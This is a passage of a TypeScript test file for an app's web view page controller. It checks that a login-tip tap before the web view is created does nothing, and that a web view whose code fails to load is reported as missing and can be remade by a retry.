  });

  it('does nothing before the web view exists', async () => {
    const { FakeEngine } = engineClass();
    const port = new RecordingWebViewPort();
    const c = new WebViewPageController(
      { url: APP, title: '', appId: '' },
      {
        webView: port,
        orientation: new RecordingOrientation(),
        userAgent: () => '',
        leave: () => {},
        autoLogin: () => FakeEngine,
        screenOpened: () => () => {},
      },
    );
    // No mount follows, so the web view exists but has not reported itself created. That is the
    // state the tap must survive.
    c.onInit();
    await c.onLoginTipTapped('http://127.0.0.1:5173/login');
    expect(FakeEngine.noShowLoginTipMap.size).toBe(0);
    // Empty even of the first address, which is loaded when the web view reports itself created.
    expect(port.view!.calls).toEqual([]);
  });
});

// The screen's controller satisfies what the engine expects of a web view controller.
const _controllerFits: (c: WebViewController) => AutoLoginController = (c) => c;
// Nothing runs here: the assignment above is checked by the compiler, and this marks the constant
// as used.
void _controllerFits;

describe('a web view whose code does not arrive', () => {
  /** The browser build's port, whose web view code is refused at the first attempt. */
  class RefusedOncePort implements WebViewPort {
    readonly inner = new RecordingWebViewPort();
    readonly drawnOverClient = false;
    /**
     * As without a display of its own, where a failed main-frame load would normally lead to the
     * error page; a web view that was not made must be told apart from that.
     */
    readonly showsOwnErrorPage = false;
    attempts = 0;
    get views() {
      return this.inner.views;
    }
    create(options: WebViewCreateOptions): PlatformWebView {
      this.attempts += 1;
      // The first attempt is rejected before `inner.create` runs, so the inner port lists just the
      // views that really came into being.
      const made =
        this.attempts === 1
          ? Promise.reject(new TypeError('Failed to fetch dynamically imported module'))
          : Promise.resolve(this.inner.create(options));
      // Returned synchronously although the real view comes later, so the controller can mount it
      // at once; a rejection reaches the screen through the same callbacks.
      return new DeferredWebView(made, options.callbacks);
    }
    isProxyOverrideSupported = () => this.inner.isProxyOverrideSupported();
    setProxyOverride = (url: string, rules: string[]) => this.inner.setProxyOverride(url, rules);
    clearProxyOverride = () => this.inner.clearProxyOverride();
    canLaunchUrl = (url: string) => this.inner.canLaunchUrl(url);
    launchUrl = (url: string) => this.inner.launchUrl(url);
    clearBrowsingData = () => this.inner.clearBrowsingData();
  }

  it('says so instead of an empty page, and a retry makes the web view again in its place', async () => {
    const port = new RefusedOncePort();
    const ports: WebViewPagePorts = {
      webView: port,
      orientation: new RecordingOrientation(),
      userAgent: () => 'Mozilla/5.0 VexaTarsel/1.0.0',
      leave: () => {},
      autoLogin: () => undefined,
      screenOpened: () => () => {},
    };
    const c = new WebViewPageController({ url: APP, title: 'OA 办公', appId: '' }, ports);
    c.onInit();
    // Mounted before the code has arrived or failed; the controller keeps the surface and bounds,
    // and the retry depends on them.
    c.mountWebView({}, SURFACE);
    await settle();
    // The failure comes as a main-frame error with no address while nothing is created, which the
    // controller reads as a missing web view and not as a failed page.
    expect([c.webViewMissing.value, c.created.value]).toEqual([true, false]);

    c.retryWebView();
    // Cleared synchronously, before the new attempt has an outcome, so the message goes away as
    // soon as the member tries again.
    expect(c.webViewMissing.value).toBe(false);
    await settle();
    expect(port.attempts).toBe(2);
    expect(c.created.value).toBe(true);
    // The test does not mount a second time: `retryWebView` disposes of the failed view and mounts
    // the new one with the remembered placement.
    expect(port.views.at(-1)?.bounds).toEqual(SURFACE);
    c.onClose();
  });
});
